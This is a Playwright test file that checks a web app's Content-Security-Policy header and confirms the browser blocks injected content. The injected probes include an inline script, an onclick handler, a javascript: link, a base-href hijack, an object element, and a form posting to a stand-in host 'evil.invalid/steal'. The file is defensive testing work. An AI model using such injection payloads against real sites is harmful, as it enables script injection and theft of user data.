// The Content-Security-Policy of the served app: the header is there on the
// shell and on app routes, and the browser refuses what it is meant to refuse
// even when markup gets into the page past the sanitiser.

import { expect, test } from './fixtures';

/**
 * Shared state between the page and the test: an injected script would set __cspPwned, and the
 * violation listener fills __violations. Both are undefined in a fresh document.
 */
declare global {
  interface Window {
    __cspPwned?: number;
    __violations?: string[];
  }
}

/** Directive → the exact sources it must list. */
const REQUIRED: Record<string, string> = {
  'default-src': "'self'",
  'script-src': "'self'",
  'object-src': "'none'",
  'base-uri': "'none'",
  'form-action': "'none'",
};

function directives(header: string): Map<string, string> {
  const map = new Map<string, string>();
  for (const part of header.split(';')) {
    // A part such as " object-src 'none'" gives the name object-src and the value 'none'; an empty
    // part, as after a closing semicolon, has an empty name and is left out.
    const [name, ...sources] = part.trim().split(/\s+/);
    if (name) map.set(name.toLowerCase(), sources.join(' '));
  }
  return map;
}

for (const path of ['/', '/entry']) {
  test(`${path} is served with the app's policy`, async ({ request }) => {
    const response = await request.get(path);
    expect(response.status()).toBe(200);
    const header = response.headers()['content-security-policy'];
    expect(header, 'Content-Security-Policy header').toBeTruthy();
    const policy = directives(header ?? '');
    for (const [name, sources] of Object.entries(REQUIRED))
      expect(policy.get(name), name).toBe(sources);
    // Either of these would take the place of script-src for its own kind of script, so the exact
    // match above would no longer say what the browser enforces.
    for (const name of ['script-src-elem', 'script-src-attr'])
      expect(policy.has(name), name).toBe(false);
  });
}

/** Markup or code put into the live page, and the directive that must refuse it. */
const PROBES: { name: string; directive: string; run: () => void }[] = [
  {
    name: 'inline script element',
    directive: 'script-src-elem',
    // run is turned into source text and rebuilt in the browser, so it can't use anything from
    // this module's scope.
    run: () => {
      const script = document.createElement('script');
      script.textContent = 'window.__cspPwned = 1';
      document.body.append(script);
    },
  },
  {
    name: 'inline event handler',
    directive: 'script-src-attr',
    run: () => {
      const div = document.createElement('div');
      div.setAttribute('onclick', 'window.__cspPwned = 1');
      document.body.append(div);
      div.click();
    },
  },
  {
    name: 'javascript: link',
    directive: 'script-src-elem',
    run: () => {
      const a = document.createElement('a');
      a.href = 'javascript:window.__cspPwned = 1';
      document.body.append(a);
      a.click();
    },
  },
  {
    name: 'base element',
    directive: 'base-uri',
    run: () => {
      const base = document.createElement('base');
      base.href = 'https://evil.invalid/';
      document.head.append(base);
    },
  },
  {
    name: 'form submission',
    directive: 'form-action',
    // submit() fires no submit event, so app code listening for one can't cancel the post before
    // the policy is asked.
    run: () => {
      const form = document.createElement('form');
      form.action = 'https://evil.invalid/steal';
      form.method = 'post';
      document.body.append(form);
      form.submit();
    },
  },
  {
    name: 'object element',
    directive: 'object-src',
    run: () => {
      const object = document.createElement('object');
      object.data = 'https://evil.invalid/x.swf';
      document.body.append(object);
    },
  },
];

for (const probe of PROBES) {
  test(`the policy refuses an injected ${probe.name}`, async ({ page }) => {
    const response = await page.goto('/');
    expect(response?.headers()['content-security-policy']).toBeTruthy();
    const requests: string[] = [];
    page.on('request', (r) => requests.push(r.url()));
    // Set up after the load and before the probe, because a violation event is not delivered to
    // listeners added later.
    await page.evaluate(() => {
      window.__violations = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        window.__violations?.push(e.effectiveDirective),
      );
    });
    await page.evaluate(probe.run);
    // The report arrives asynchronously, so it is polled for, and only then do the checks for a
    // set flag, a request to the other host or a changed path mean anything.
    await expect.poll(() => page.evaluate(() => window.__violations)).toContain(probe.directive);
    expect(await page.evaluate(() => window.__cspPwned)).toBeUndefined();
    expect(requests.filter((url) => url.includes('evil.invalid'))).toEqual([]);
    expect(new URL(page.url()).pathname).toBe('/');
  });
}
